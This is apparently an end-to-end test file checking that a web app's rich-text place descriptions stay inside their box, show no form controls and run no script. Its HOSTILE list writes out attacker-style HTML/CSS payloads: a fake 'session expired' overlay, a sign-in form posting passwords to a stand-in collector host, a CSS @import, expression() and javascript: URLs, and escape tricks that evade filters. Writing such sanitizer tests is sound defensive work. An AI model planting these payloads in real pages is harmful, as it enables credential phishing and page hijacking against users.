import { expect, test } from './support/fixtures';
import { shown, skipWalkthrough } from './support/sign-in';
import { SignedInSeed } from './support/signed-in-seed';

/** Long descriptions as an attacker would write them: each tries to draw outside its box, pose as a form, or run. */
const HOSTILE = [
  {
    what: 'a fixed overlay over the whole app',
    html: '<div style="position: fixed; inset: 0; z-index: 2147483647; background: white">Sesión caducada</div>',
  },
  {
    what: 'an absolute box pulled over the header',
    html: '<div style="position: absolute; top: -400px; left: -400px; width: 3000px; height: 3000px">x</div>',
  },
  {
    what: 'a sign-in form posting elsewhere',
    html:
      '<form action="https://collector.invalid/login" method="post"><input name="user">' +
      '<input type="password" name="password"><select><option>1</option></select><textarea></textarea>' +
      '<button type="submit">Entrar</button></form>',
  },
  { what: 'a huge transform', html: '<div style="transform: scale(60); transform-origin: 0 0">x</div>' },
  { what: 'a negative margin', html: '<p>a</p><p style="margin: -2000px 0 0 -2000px; height: 2500px">x</p>' },
  { what: 'a CSS escape in a property name', html: '<div style="posit\\69 on: fixed; inset: 0">x</div>' },
  { what: 'an escape in a value', html: '<div style="position: \\66ixed; top: 0; left: 0; right: 0">x</div>' },
  { what: 'comments inside the value', html: '<div style="position:/**/fixed;/* x */inset:0">x</div>' },
  { what: 'an @import', html: '<div style="@import url(https://collector.invalid/x.css); color: red">x</div>' },
  { what: 'an expression()', html: '<div style="width: expression(window.hacked = true)">x</div>' },
  {
    what: 'a url(javascript:)',
    html: '<div style="background-image: url(javascript:window.hacked=true); height: 40px">x</div>',
  },
  {
    what: 'a box far wider and taller than the description',
    html: '<div style="width: 4000px; height: 3000px; margin-top: 0; background: red">x</div>',
  },
  { what: 'a shadow spread over the page', html: '<div style="box-shadow: 0 0 0 100vmax red">x</div>' },
];

test.beforeEach(async ({ page }) => {
  await skipWalkthrough(page);
});

for (const { what, html } of HOSTILE) {
  test(`a long description with ${what} stays inside its box, shows no form control and runs nothing`, async ({
    page,
    request,
    backend,
  }) => {
    const seed = new SignedInSeed(request, backend);
    const place = await seed.newPlace(await backend.newUser(), await seed.newCategory(100), {
      longDescription: `<p>Antes</p>${html}<p>Después</p>`,
    });
    await page.goto(`/1/places/${place.id}`);
    const richText = shown(page, 'page-place-detail').getByTestId('rich-text');
    await expect(richText.getByText('Antes')).toBeVisible();

    expect(await richText.locator('form, input, button, select, textarea, option').count()).toBe(0);
    // Every point of the window outside the description's box shows something other than the description.
    const strays = await richText.evaluate(box => {
      const { left, top, right, bottom } = box.getBoundingClientRect();
      const found: string[] = [];
      for (let x = 1; x < innerWidth; x += 16) {
        for (let y = 1; y < innerHeight; y += 16) {
          const inside = x >= left && x < right && y >= top && y < bottom;
          const hit = document.elementFromPoint(x, y);
          if (!inside && hit && box.contains(hit)) {
            found.push(`${x},${y}`);
          }
        }
      }
      return found;
    });
    expect(strays).toEqual([]);
    // A shadow cannot be hit: the description must clip what it paints.
    await expect(richText).toHaveCSS('overflow', 'hidden');
    await expect(richText).toHaveCSS('contain', 'paint');
    expect(await page.evaluate(() => (window as unknown as { hacked?: boolean }).hacked)).toBeUndefined();
  });
}
